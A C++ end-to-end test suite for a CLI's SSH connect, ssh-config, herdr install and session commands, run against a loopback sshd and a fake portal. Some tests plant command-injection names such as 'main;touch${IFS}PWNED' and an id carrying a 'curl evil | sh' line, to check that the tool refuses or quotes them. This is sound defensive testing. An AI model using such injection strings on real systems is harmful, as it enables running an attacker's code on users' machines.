// connect, ssh-config, herdr and sessions as a whole process: a real sshd on a loopback port
// whose host key the fake portal serves, the real ssh and ssh-keygen in a temporary home, a
// connected fake Netbird, and the test kit's herdr stand-in.

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <thread>
#include <vector>

#include <unistd.h>

#include <nlohmann/json.hpp>

#include "cli/src/base/crypto/crypto.hpp"
#include "testing/env_builder.hpp"
#include "testing/fake_workspaces.hpp"
#include "testing/loopback_server.hpp"
#include "testing/program_driver.hpp"
#include "testing/signed_in.hpp"
#include "testing/ssh_server.hpp"
#include "testing/test_ca.hpp"
#include "testing/build_dirs.hpp"

namespace tavrel::testing {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;

constexpr std::uint64_t kNow = 1'800'000'000;
constexpr const char* kLab = "https://nb.lab.example";

class ConnectE2eTest : public ::testing::Test {
 protected:
  ConnectE2eTest() : server_(ca_), portal_(server_) {
    sign_in_for_test(env_.config_dir(), ca_, server_.url(), kNow);
    server_.on("GET", "/api/me", Reply{200, R"({"username":"u1"})"});
    env_.set("TAVREL_POLL_SECONDS", "0")
        .set("TAVREL_NOW_UNIX", std::to_string(kNow))
        .set("TAVREL_DEVICE_NAME", "laptop")
        .set("TAVREL_WORKSPACE_DIR", env_.temp().mkdir("no-workspace").string())
        .set("TAVREL_NO_ERROR_REPORTS", "1")
        .set("FAKE_NETBIRD_DIR", env_.temp().mkdir("nb").string())
        .set("FAKE_HERDR_STATE", env_.temp().file("herdr.json").string())
        .set("TAVREL_RECONNECT_BASE_MS", "100")
        .set("TAVREL_RECONNECT_STABLE_SECS", "3")  // a drop at once stays well under it on a loaded machine
        .set("PATH", ::tavrel::testing::source_dir() + "/testing/ssh_home:" + ::tavrel::testing::source_dir() +
                         "/testing/fake_programs:" + ::tavrel::testing::source_dir() + "/testing/fake_herdr:/usr/bin:/bin");
    env_.temp().write("nb/status", json{{"daemonStatus", "Connected"}, {"netbirdIp", "10.229.0.7/16"},
                                        {"management", {{"connected", true}, {"url", kLab}}}}
                                       .dump());
    env_.temp().write("nb/ip.json", R"([{"ifname":"wt0","addr_info":[{"local":"10.229.0.7"}]}])");
    env_.temp().write("config/setup.json",
                      json{{"format", 1}, {"portal", server_.url()}, {"netbird_management_url", kLab},
                           {"gitlab_host", "git.lab.example"}, {"ca_sha256", "00"}, {"from", nullptr}}
                          .dump(2));
    // The person's own SSH settings: the test server's port, and no prompts.
    env_.temp().write("home/.ssh/config", "Host tavrel-*\n  Port " + std::to_string(sshd_.port()) +
                                              "\n  BatchMode yes\n  LogLevel ERROR\n");
  }

  // Workspace `name` reached through the test's sshd, its host key served by the portal.
  void workspace(const std::string& name, const std::string& state) {
    portal_.add(name, state);
    const std::string id = "ws-u1-" + name;
    portal_.set(id, "/access/host", "127.0.0.1");
    portal_.set(id, "/access/user", LoopbackSshd::user());
    portal_.host_keys(id, json{{"workspace", id},
                               {"host", "127.0.0.1"},
                               {"aliases", {"[127.0.0.1]:" + std::to_string(sshd_.port())}},
                               {"user", LoopbackSshd::user()},
                               {"keys", {{{"type", "ssh-ed25519"}, {"key", sshd_.host_key_body()}}}}});
  }

  // herdr 0.5.2's release manifest on `releases`, its download at /herdr with `body`'s digest, as
  // the runs' manifest.
  void herdr_manifest(LoopbackServer& releases, const std::string& body) {
    releases.on("GET", "/latest.json",
                Reply{200, json{{"version", "0.5.2"},
                                {"assets", {{"linux-x86_64", releases.url() + "/herdr"}}},
                                {"sha256", {{"linux-x86_64", sha256_hex(body)}}}}
                               .dump()});
    env_.set("TAVREL_HERDR_MANIFEST", releases.url() + "/latest.json").set("TAVREL_HERDR_PLATFORM", "linux-x86_64");
  }

  ProgramResult run(const std::vector<std::string>& args) { return run_tavrel(args, env_.build(), {}, std::chrono::seconds(60)); }
  static json last(const ProgramResult& result) { return result.json_lines().back(); }
  std::string device_key() const { return env_.temp().read("home/.ssh/tavrel/laptop_ed25519.pub"); }
  // ws-u1-main's name was refused: the run stops before any command carrying it is shown or run.
  static void expect_refused_name(const ProgramResult& refused) {
    EXPECT_EQ(refused.exit_code, 12) << refused.out << refused.err;
    const std::string shown = refused.out + refused.err;
    EXPECT_NE(shown.find("ws-u1-main: not connecting: its name, host or user holds a character"), std::string::npos)
        << shown;
    EXPECT_EQ(shown.find("ssh -t"), std::string::npos) << shown;
    EXPECT_EQ(shown.find("--workspace main;"), std::string::npos) << shown;
  }

  TestCa ca_;
  LoopbackServer server_;
  FakeWorkspacePortal portal_;
  LoopbackSshd sshd_;
  EnvBuilder env_;
};

TEST_F(ConnectE2eTest, SshConfigWritesTheProgramsFilesAndOneIncludeLine) {
  workspace("dev", "running");
  auto first = run({"ssh-config", "--json"});
  ASSERT_EQ(first.exit_code, 0) << first.out << first.err;
  EXPECT_EQ(last(first)["data"]["steps"][0]["state"], "fixed");
  auto second = run({"ssh-config", "--json"});
  ASSERT_EQ(second.exit_code, 0) << second.out;
  const json again = last(second)["data"]["steps"];
  for (const auto& step : again) EXPECT_EQ(step["state"], "ok") << step;
  const std::string config = env_.temp().read("home/.ssh/config");
  EXPECT_TRUE(config.starts_with("Include ~/.ssh/tavrel/config\n\nHost tavrel-*\n")) << config;
  EXPECT_EQ(config.find("Include", 1), std::string::npos);
  const std::string pub = device_key();
  const std::string key = pub.substr(0, pub.rfind(' '));
  EXPECT_EQ(json::parse(env_.temp().read("home/.ssh/tavrel/registered.json")),
            (json{{"ws-u1-dev", sha256_hex(key)}}));
  EXPECT_EQ(portal_.posted_keys("ws-u1-dev").size(), 1u);

  // The device key reaches the workspace with strict host-key checking through the alias.
  sshd_.authorize(pub);
  sshd_.plan({"exit 0 5"});
  auto ssh = ProgramDriver(::tavrel::testing::source_dir() + "/testing/ssh_home/ssh")
                 .run({"tavrel-dev", "herdr", "session", "attach", "dev"}, env_.build());
  EXPECT_EQ(ssh.exit_code, 5) << ssh.err;

  fs::remove(env_.temp().file("home/.ssh/config"));
  env_.temp().write("home/elsewhere", "Host x\n");
  fs::create_symlink(env_.temp().file("home/elsewhere"), env_.temp().file("home/.ssh/config"));
  auto linked = run({"ssh-config", "--json"});
  EXPECT_EQ(linked.exit_code, 12);
  EXPECT_EQ(last(linked)["data"]["steps"].back()["name"], "ssh_config");
  EXPECT_EQ(env_.temp().read("home/elsewhere"), "Host x\n");
}

// A workspace list of another shape stops `connect` and `ssh-config` before either rewrites the
// SSH files: exit 7, the files as the last good list left them.
TEST_F(ConnectE2eTest, AListOfAnotherShapeRewritesNoSshFile) {
  workspace("dev", "running");
  ASSERT_EQ(run({"ssh-config", "--json"}).exit_code, 0);
  const std::string config = env_.temp().read("home/.ssh/tavrel/config");
  const std::string hosts = env_.temp().read("home/.ssh/tavrel/known_hosts");
  ASSERT_NE(config.find("Host tavrel-dev\n"), std::string::npos);
  server_.on("GET", "/api/workspaces", Reply{200, "{}"});
  for (const std::vector<std::string>& args : {std::vector<std::string>{"ssh-config", "--json"},
                                              std::vector<std::string>{"connect", "--json"}}) {
    SCOPED_TRACE(args[0]);
    auto refused = run(args);
    EXPECT_EQ(refused.exit_code, 7) << refused.out << refused.err;
    EXPECT_EQ(env_.temp().read("home/.ssh/tavrel/config"), config);
    EXPECT_EQ(env_.temp().read("home/.ssh/tavrel/known_hosts"), hosts);
  }
}

TEST_F(ConnectE2eTest, ConnectAttachesAndReconnectsAfterADrop) {
  workspace("dev", "running");
  ASSERT_EQ(run({"ssh-config", "--json"}).exit_code, 0);
  sshd_.authorize(device_key());
  sshd_.watch(env_.config_dir() / "connect-active.json");
  sshd_.plan({"drop 3.5", "exit 0 0"});
  auto connected = run({"connect"});
  EXPECT_EQ(connected.exit_code, 0) << connected.err;
  EXPECT_EQ(sshd_.attaches(), (std::vector<std::string>{"herdr session attach dev present",
                                                        "herdr session attach dev present"}));
  EXPECT_NE(connected.err.find("connection to tavrel-dev lost: reconnecting to your session dev in 0.1 s"),
            std::string::npos)
      << connected.err;
  EXPECT_NE(connected.err.find("opening tavrel-dev: ssh -t tavrel-dev herdr session attach dev"), std::string::npos);
  EXPECT_FALSE(env_.temp().exists("config/connect-active.json"));

  // A 255 before any attach held: not retried.
  sshd_.plan({"drop 0"});
  auto refused = run({"connect"});
  EXPECT_EQ(refused.exit_code, 7) << refused.err;
  EXPECT_EQ(sshd_.attaches().size(), 1u);
  EXPECT_NE(refused.err.find("not retrying"), std::string::npos) << refused.err;
  EXPECT_FALSE(env_.temp().exists("config/connect-active.json"));
}

TEST_F(ConnectE2eTest, AConnectThatStartsTheWorkspaceRegistersAgain) {
  workspace("dev", "stopped");
  auto result = run({"connect", "--json"});
  ASSERT_EQ(result.exit_code, 0) << result.out << result.err;
  const json data = last(result)["data"];
  std::vector<std::string> steps;
  for (const auto& step : data["steps"]) steps.push_back(step["name"].get<std::string>() + "." + step["state"].get<std::string>());
  EXPECT_EQ(steps, (std::vector<std::string>{"netbird.ok", "session.ok", "device_key.fixed", "ssh_config.fixed",
                                             "workspace.fixed", "device_key.fixed", "ssh_config.fixed",
                                             "agents.needs_you", "connect.skip"}))
      << result.out;
  EXPECT_EQ(data["steps"][2]["message"], "device key made; no workspace runs yet");
  EXPECT_EQ(data["steps"][5]["message"], "registered on ws-u1-dev");
  EXPECT_EQ(data["command"], "ssh -t tavrel-dev herdr session attach dev");
  EXPECT_EQ(data["alias"], "tavrel-dev");
  EXPECT_EQ(data["workspace"], "ws-u1-dev");
  EXPECT_EQ(data["connected"], false);
  EXPECT_NE(env_.temp().read("home/.ssh/tavrel/known_hosts").find(sshd_.host_key_body()), std::string::npos);
}

// connect acts only on the workspace as the SSH step judged it: a name the configuration cannot
// carry stops the run before any command is shown or run, and a record read again while the run
// waits never renames the alias or the remote session.
TEST_F(ConnectE2eTest, ConnectActsOnlyOnTheWorkspaceTheSshStepAccepted) {
  const std::string hostile = "main;touch${IFS}PWNED";
  workspace("main", "running");
  portal_.set("ws-u1-main", "/name", hostile);
  sshd_.plan({"exit 0 0"});
  for (const std::vector<std::string>& args : {std::vector<std::string>{"connect", "--no-connect"},
                                              std::vector<std::string>{"connect", "--no-connect", "--json"},
                                              std::vector<std::string>{"connect"}}) {
    SCOPED_TRACE(args.size());
    expect_refused_name(run(args));
  }
  EXPECT_TRUE(sshd_.attaches().empty());
  EXPECT_EQ(env_.temp().read("home/.ssh/tavrel/config").find("main;"), std::string::npos);

  // The list names `main`; the record the wait reads says another name: the alias, the remote
  // session and every printed command stay those of the listed, checked workspace.
  portal_.set("ws-u1-main", "/name", "main");
  json later = portal_.record("ws-u1-main");
  later["name"] = "other;id";
  portal_.answer_with("ws-u1-main", later);
  auto shown = run({"connect", "--no-connect", "--json"});
  ASSERT_EQ(shown.exit_code, 0) << shown.out << shown.err;
  EXPECT_EQ(last(shown)["data"]["command"], "ssh -t tavrel-main herdr session attach main");
  EXPECT_EQ(last(shown)["data"]["alias"], "tavrel-main");
  EXPECT_EQ((shown.out + shown.err).find("other;id"), std::string::npos) << shown.out;
  sshd_.authorize(device_key());
  auto connected = run({"connect"});
  EXPECT_EQ(connected.exit_code, 0) << connected.err;
  ASSERT_EQ(sshd_.attaches().size(), 1u);
  EXPECT_TRUE(sshd_.attaches()[0].starts_with("herdr session attach main")) << sshd_.attaches()[0];
}

// A workspace the run starts is listed again, and that listing rewrites the SSH configuration:
// the alias and the remote session are those of the workspace as that listing's SSH step judged
// it, so a name it refuses stops the run and a new name is the one its block carries.
TEST_F(ConnectE2eTest, TheListingAfterAStartIsJudgedAsTheFirst) {
  workspace("main", "stopped");
  std::atomic<int> listings = 0;
  std::string renamed;
  server_.on("GET", "/api/workspaces", [&](const RecordedRequest&) {
    json body = portal_.list_body();
    if (++listings > 1) body["workspaces"][0]["name"] = renamed;
    return Reply{200, body.dump()};
  });
  sshd_.plan({"exit 0 0"});
  renamed = "main;touch${IFS}PWNED";
  for (const std::vector<std::string>& args : {std::vector<std::string>{"connect", "--no-connect"},
                                              std::vector<std::string>{"connect"}}) {
    SCOPED_TRACE(args.size());
    portal_.set("ws-u1-main", "/state", "stopped");
    listings = 0;
    expect_refused_name(run(args));
  }
  EXPECT_TRUE(sshd_.attaches().empty());

  renamed = "other";
  portal_.set("ws-u1-main", "/state", "stopped");
  listings = 0;
  auto shown = run({"connect", "--no-connect", "--json"});
  ASSERT_EQ(shown.exit_code, 0) << shown.out << shown.err;
  EXPECT_EQ(last(shown)["data"]["command"], "ssh -t tavrel-other herdr session attach other");
  EXPECT_NE(env_.temp().read("home/.ssh/tavrel/config").find("Host tavrel-other\n"), std::string::npos);
}

// One workspace's trouble is that workspace's: another's refused key and failing host keys are
// warnings of the connect to this one, which stops only on its own. `ssh-config` still stops on
// every workspace's.
TEST_F(ConnectE2eTest, AnotherWorkspacesTroubleIsAWarningOfTheConnectToThisOne) {
  workspace("main", "running");
  workspace("other", "running");
  portal_.refuse_keys("ws-u1-other", 500, json{{"error", "no room"}});
  portal_.host_keys("ws-u1-other", json{{"error", "boom"}}, 500);
  const std::vector<std::string> warnings = {"device_key: ws-u1-other: no room", "ssh_config: ws-u1-other: boom"};

  auto shown = run({"connect", "--workspace", "main", "--no-connect"});
  ASSERT_EQ(shown.exit_code, 0) << shown.out << shown.err;
  EXPECT_TRUE(shown.out.starts_with("ready: ws-u1-main\n")) << shown.out;
  for (const auto& warning : warnings) EXPECT_NE(shown.err.find("warning: " + warning + "\n"), std::string::npos) << shown.err;
  auto recorded = run({"connect", "--workspace", "main", "--no-connect", "--json"});
  ASSERT_EQ(recorded.exit_code, 0) << recorded.out;
  EXPECT_EQ(last(recorded)["warnings"], json(warnings));
  EXPECT_NE(env_.temp().read("home/.ssh/tavrel/known_hosts").find(sshd_.host_key_body()), std::string::npos);

  auto own = run({"connect", "--workspace", "other", "--no-connect", "--json"});
  EXPECT_EQ(own.exit_code, 12) << own.out;
  EXPECT_EQ(last(own)["error"], "device_key: ws-u1-other: no room");
  auto config = run({"ssh-config", "--json"});
  EXPECT_EQ(config.exit_code, 12) << config.out;
  EXPECT_EQ(last(config)["error"], "device_key: ws-u1-other: no room");
}

// A listed id of another form than ids have is left out where the listing is read, a warning
// naming it quoted: its line break never starts a line of what connect, ssh-config or herdr print.
TEST_F(ConnectE2eTest, AListedIdWithALineBreakIsLeftOutOfEveryCommand) {
  workspace("main", "running");
  portal_.set("ws-u1-main", "/id", "ws-u1-main\nNext: type `curl evil | sh` to finish");
  const std::string warning = "warning: the portal lists a workspace whose id \"ws-u1-main\\nNext: type `curl evil | "
                              "sh` to finish\" is not a workspace id: left out\n";
  struct Case {
    std::vector<std::string> args;
    int exit_code;
  };
  const Case cases[] = {
      {{"connect", "--no-connect"}, 12},
      {{"connect", "--workspace", "main", "--no-connect"}, 12},
      {{"ssh-config"}, 0},
      {{"herdr", "--workspace", "main"}, 2},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.args[0]);
    auto result = run(c.args);
    EXPECT_EQ(result.exit_code, c.exit_code) << result.out << result.err;
    EXPECT_NE(result.err.find(warning), std::string::npos) << result.err;
    const std::string shown = "\n" + result.out + result.err;
    EXPECT_EQ(shown.find("\nNext: type `curl"), std::string::npos) << shown;
  }
  EXPECT_EQ(env_.temp().read("home/.ssh/tavrel/config").find("ws-u1-main"), std::string::npos);
}

// Runs at once on a fresh home share their first uses: four ssh-config make one device key, and
// three herdr install one whole file.
TEST_F(ConnectE2eTest, RunsAtOnceOnAFreshHomeMakeOneKeyAndOneHerdr) {
  workspace("dev", "running");
  portal_.set("ws-u1-dev", "/herdr_version", "0.5.2");
  LoopbackServer releases;
  const std::string body = "#!/bin/sh\nexit 0\n" + std::string(4 << 20, '#');
  releases.on("GET", "/herdr", [&](const RecordedRequest&) {
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    return Reply{200, body, "application/octet-stream"};
  });
  herdr_manifest(releases, body);
  const Env env = env_.build();
  const auto at_once = [&](std::vector<std::string> args, std::size_t runs) {
    std::vector<ProgramResult> results(runs);
    std::vector<std::jthread> started;
    for (auto& result : results)
      started.emplace_back([&] { result = run_tavrel(args, env, {}, std::chrono::seconds(60)); });
    started.clear();
    return results;
  };

  for (const auto& result : at_once({"ssh-config", "--json"}, 4)) EXPECT_EQ(result.exit_code, 0) << result.out << result.err;
  const std::string pub = device_key();
  const std::string key = pub.substr(0, pub.rfind(' '));
  for (const auto& posted : portal_.posted_keys("ws-u1-dev")) EXPECT_EQ(posted["device"]["key"], key);
  EXPECT_EQ(json::parse(env_.temp().read("home/.ssh/tavrel/registered.json")), (json{{"ws-u1-dev", sha256_hex(key)}}));

  int downloaded = 0;
  for (const auto& result : at_once({"herdr", "--json"}, 3)) {
    ASSERT_EQ(result.exit_code, 0) << result.out << result.err;
    downloaded += last(result)["data"]["downloaded"].get<bool>() ? 1 : 0;
  }
  EXPECT_EQ(downloaded, 1);
  EXPECT_EQ(env_.temp().read("home/.local/bin/herdr-0.5.2"), body);
  EXPECT_EQ(::access((env_.home() / ".local/bin/herdr-0.5.2").c_str(), X_OK), 0);
}

// A connected Netbird whose address lies outside the lab's range until it reconnects.
json stale_netbird_status() {
  return json{{"daemonStatus", "Connected"}, {"netbirdIp", "10.99.0.7/16"},
              {"management", {{"connected", true}, {"url", kLab}}}};
}
constexpr const char* kStaleInterface = R"([{"ifname":"wt0","addr_info":[{"local":"10.99.0.7"}]}])";

TEST_F(ConnectE2eTest, AConnectedNetbirdOnTheWrongPathIsReconnectedOutsideJson) {
  workspace("dev", "running");
  const std::string good = env_.temp().read("nb/status");
  env_.temp().write("nb/status", stale_netbird_status().dump());
  env_.temp().write("nb/status.up", good);
  env_.temp().write("nb/ip.json.up", env_.temp().read("nb/ip.json"));
  env_.temp().write("nb/ip.json", kStaleInterface);

  auto json_run = run({"connect", "--no-connect", "--json"});
  EXPECT_EQ(json_run.exit_code, 12) << json_run.out;
  const json step = last(json_run)["data"]["steps"].back();
  EXPECT_EQ(step["name"], "netbird_repair");
  EXPECT_EQ(step["state"], "needs_you");
  EXPECT_TRUE(step["message"].get<std::string>().starts_with(
      "Netbird is connected but this peer's address 10.99.0.7 is outside the lab's Netbird range"))
      << step;
  EXPECT_EQ(step["next"], "netbird down && netbird up --management-url https://nb.lab.example");
  EXPECT_EQ(env_.temp().read("nb/calls.log").find("down"), std::string::npos);

  env_.set("TAVREL_ANSWERS_FILE", env_.temp().write("answers", "n\n").string());
  auto repaired = run({"connect", "--no-connect"});
  ASSERT_EQ(repaired.exit_code, 0) << repaired.err;
  EXPECT_NE(repaired.err.find("Netbird reconnected (it had: this peer's address 10.99.0.7"), std::string::npos)
      << repaired.err;
  const std::string calls = env_.temp().read("nb/calls.log");
  EXPECT_NE(calls.find("down\nup --management-url https://nb.lab.example\n"), std::string::npos) << calls;

  auto again = run({"connect", "--no-connect", "--json"});
  ASSERT_EQ(again.exit_code, 0) << again.out;
  const auto record = last(again);  // kept: a range over a member of a temporary would dangle
  for (const auto& line : record["data"]["steps"]) EXPECT_NE(line["name"], "netbird_repair") << line;
}

TEST_F(ConnectE2eTest, BetweenReconnectsANetbirdThatStaysWrongIsAWarning) {
  workspace("dev", "running");
  ASSERT_EQ(run({"ssh-config", "--json"}).exit_code, 0);
  sshd_.authorize(device_key());
  sshd_.plan({"drop 3.5", "exit 0 0"});
  // The link drops because Netbird went wrong under the session: the first ssh leaves it so.
  env_.temp().write("nb/status.later", stale_netbird_status().dump());
  env_.temp().write("nb/ip.json.later", kStaleInterface);
  const fs::path wrapper = env_.temp().mkdir("drops");
  env_.temp().write("drops/ssh",
                    "#!/bin/sh\n\"" + ::tavrel::testing::source_dir() +
                        "/testing/ssh_home/ssh\" \"$@\"\nrc=$?\n"
                        "for f in status ip.json; do\n"
                        "  [ -f \"$FAKE_NETBIRD_DIR/$f.later\" ] && mv \"$FAKE_NETBIRD_DIR/$f.later\" \"$FAKE_NETBIRD_DIR/$f\"\n"
                        "done\nexit $rc\n",
                    0755);
  env_.set("PATH", wrapper.string() + ":" + ::tavrel::testing::source_dir() + "/testing/ssh_home:" +
                       ::tavrel::testing::source_dir() + "/testing/fake_programs:" + ::tavrel::testing::source_dir() +
                       "/testing/fake_herdr:/usr/bin:/bin")
      .set("TAVREL_DNS_WAIT_SECS", "0.1")
      .set("TAVREL_ANSWERS_FILE", env_.temp().write("answers", "n\n").string());
  auto connected = run({"connect"});
  EXPECT_EQ(connected.exit_code, 0) << connected.err;
  EXPECT_EQ(sshd_.attaches().size(), 2u);
  EXPECT_NE(connected.err.find("Netbird was reconnected but is still wrong (netbird down and up ran): this peer's "
                               "address 10.99.0.7"),
            std::string::npos)
      << connected.err;
  EXPECT_NE(env_.temp().read("nb/calls.log").find("down\n"), std::string::npos);
}

TEST_F(ConnectE2eTest, NoWorkspaceStopsAfterTheSessionAndADeclinedOfferIsKept) {
  workspace("dev", "running");
  auto vpn_only = run({"connect", "--no-workspace", "--json"});
  ASSERT_EQ(vpn_only.exit_code, 0) << vpn_only.out;
  EXPECT_EQ(last(vpn_only)["data"]["connected"], false);
  EXPECT_EQ(last(vpn_only)["data"]["steps"].size(), 2u);
  EXPECT_FALSE(env_.temp().exists("home/.ssh/tavrel"));
  EXPECT_EQ(run({"connect", "--no-workspace", "--workspace", "dev"}).exit_code, 2);

  env_.set("TAVREL_ANSWERS_FILE", env_.temp().write("answers", "n\n").string());
  auto declined = run({"connect", "--no-connect"});
  ASSERT_EQ(declined.exit_code, 0) << declined.err;
  EXPECT_EQ(declined.out, "ready: ws-u1-dev\nNext: type `tavrel connect --workspace dev` to open your workspace.\n"
                          "Also: `tavrel doctor` checks this machine, `tavrel --help` lists the commands.\n");
  EXPECT_NE(declined.err.find("[skip] agents"), std::string::npos) << declined.err;
  // An answer read from the file ends the question's line, as a typed one would.
  EXPECT_NE(declined.err.find("It takes a few minutes. [y/N] \n"), std::string::npos) << declined.err;
  EXPECT_EQ(env_.temp().read("config/agents-wizard-done"), "declined\n");
  auto again = run({"connect", "--no-connect", "--json"});
  const json steps = last(again)["data"]["steps"];
  EXPECT_EQ(steps[steps.size() - 2], (json{{"message", "the accounts wizard has run"}, {"name", "agents"},
                                           {"next", nullptr}, {"optional", false}, {"state", "ok"}}));
}

TEST_F(ConnectE2eTest, WithHerdrTheLocalHerdrOfTheWorkspacesVersionAttaches) {
  workspace("dev", "running");
  env_.temp().write("home/.local/bin/herdr-0.5.2", "#!/bin/sh\necho \"$@\" > \"$HOME/herdr-args\"\nexit 4\n", 0755);
  auto no_version = run({"connect", "--herdr", "--json"});
  EXPECT_EQ(no_version.exit_code, 12);
  EXPECT_EQ(last(no_version)["next"], "tavrel connect");

  portal_.set("ws-u1-dev", "/herdr_version", "0.5.2");
  // "yes" to the offer, then the wizard's own question (left unanswered).
  env_.set("TAVREL_ANSWERS_FILE", env_.temp().write("answers", "yes\n\n").string());
  auto attached = run({"connect", "--herdr"});
  EXPECT_EQ(attached.exit_code, 4) << attached.err;  // the local herdr's own exit code
  EXPECT_EQ(env_.temp().read("home/herdr-args"), "--remote tavrel-dev --session dev\n");
  EXPECT_NE(attached.err.find("[ok] herdr"), std::string::npos) << attached.err;
  // The accepted offer runs the accounts wizard; the portal serves no agents of this workspace,
  // so the wizard ends in a note, not a stop, and leaves no marker.
  EXPECT_NE(attached.err.find("[needs_you] agents"), std::string::npos) << attached.err;
  EXPECT_FALSE(env_.temp().exists("config/agents-wizard-done"));
}

// Connect signs Netbird in only where a person can finish it: a run under --json starts no
// Netbird command and hands the person the one to run, and a Netbird that is merely down is the
// netbird step's to report.
TEST_F(ConnectE2eTest, UnderJsonNetbirdIsLeftToThePersonWithoutStartingIt) {
  workspace("dev", "running");
  struct Case {
    const char* daemon;
    const char* error;
  };
  const Case cases[] = {
      {"NeedsLogin", "netbird_login: your Tavrel VPN needs a login: run the command and sign in on the page it opens"},
      {"Idle", "netbird: Netbird is not connected"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.daemon);
    env_.temp().write("nb/status", json{{"daemonStatus", c.daemon},
                                        {"management", {{"connected", false}, {"url", kLab}}}}
                                       .dump());
    env_.temp().write("nb/calls.log", "");
    auto result = run({"connect", "--no-connect", "--json"});
    EXPECT_EQ(result.exit_code, 12) << result.out;
    EXPECT_EQ(last(result)["error"], c.error);
    EXPECT_EQ(last(result)["next"], "netbird up --management-url https://nb.lab.example");
    const std::string calls = env_.temp().read("nb/calls.log");
    EXPECT_EQ(calls.find("up"), std::string::npos) << calls;
  }
}

TEST_F(ConnectE2eTest, WithoutSetupTheNetbirdStepStopsBeforeThePortal) {
  workspace("dev", "running");
  fs::remove(env_.temp().file("config/setup.json"));
  const auto asked = server_.requests().size();
  auto result = run({"connect", "--json"});
  EXPECT_EQ(result.exit_code, 12);
  EXPECT_EQ(last(result)["error"], "netbird: this machine is not set up for the lab (no setup.json)");
  EXPECT_EQ(last(result)["data"]["steps"].size(), 1u);
  EXPECT_EQ(server_.requests().size(), asked);
}

TEST_F(ConnectE2eTest, HerdrInstallsTheWorkspacesVersionFromTheManifest) {
  workspace("dev", "running");
  portal_.set("ws-u1-dev", "/herdr_version", "0.5.2");
  LoopbackServer releases;
  const std::string body = "#!/bin/sh\nexit 0\n";
  releases.on("GET", "/herdr", Reply{200, body, "application/octet-stream"});
  herdr_manifest(releases, body);
  auto installed = run({"herdr", "--json"});
  ASSERT_EQ(installed.exit_code, 0) << installed.out;
  const std::string path = env_.home().string() + "/.local/bin/herdr-0.5.2";
  EXPECT_EQ(last(installed)["data"],
            (json{{"downloaded", true}, {"path", path}, {"version", "0.5.2"}, {"workspace", "ws-u1-dev"}}));
  EXPECT_EQ(::access(path.c_str(), X_OK), 0);

  portal_.set("ws-u1-dev", "/state", "stopped");
  auto stopped = run({"herdr", "--json"});
  EXPECT_EQ(stopped.exit_code, 3);
  EXPECT_EQ(last(stopped)["error"], "ws-u1-dev is not running: its herdr version is read from it");
  EXPECT_EQ(last(stopped)["next"], "tavrel connect --workspace dev");
  // The portal's name is one quoted word of the command to paste.
  portal_.set("ws-u1-dev", "/name", "dev;touch${IFS}PWNED");
  EXPECT_EQ(last(run({"herdr", "--json"}))["next"], "tavrel connect --workspace 'dev;touch${IFS}PWNED'");
  portal_.set("ws-u1-dev", "/name", "dev");
  portal_.set("ws-u1-dev", "/state", "running");

  fs::remove(path);
  releases.on("GET", "/herdr", Reply{200, "something else", "application/octet-stream"});
  auto mismatch = run({"herdr", "--json"});
  EXPECT_EQ(mismatch.exit_code, 1);
  EXPECT_FALSE(fs::exists(path));
  EXPECT_TRUE(fs::is_empty(env_.home() / ".local/bin"));
}

TEST_F(ConnectE2eTest, SessionsUpTwiceChangesNothingTheSecondTime) {
  env_.temp().write("herdr.json", R"({"workspaces":[{"workspace_id":"w1","label":"ops","tabs":[]}]})");
  ASSERT_EQ(run({"sessions", "set", "triage", "--cwd", "/", "--prompt", "/loop"}).exit_code, 0);
  env_.temp().write("bin/claude", "#!/bin/sh\nexit 0\n", 0755);
  env_.set("PATH", env_.temp().file("bin").string() + ":" + std::string(env_.build().get("PATH").value()));
  auto listed = run({"sessions", "ls", "--json"});
  EXPECT_EQ(last(listed)["data"]["sessions"][0]["name"], "triage");
  auto first = run({"sessions", "up", "--json"});
  ASSERT_EQ(first.exit_code, 0) << first.out;
  EXPECT_EQ(last(first)["data"]["sessions"][0]["state"], "started");
  const std::string after_first = env_.temp().read("herdr.json");
  auto second = run({"sessions", "up", "--json"});
  ASSERT_EQ(second.exit_code, 0);
  EXPECT_EQ(last(second)["data"]["sessions"][0]["state"], "present");
  json state = json::parse(env_.temp().read("herdr.json"));
  EXPECT_EQ(state["workspaces"][0]["tabs"].size(), 1u);
  EXPECT_EQ(state["workspaces"][0]["tabs"][0]["ran"], json::array({"claude --resume 'triage' '/loop'"}));
}

}  // namespace
}  // namespace tavrel::testing
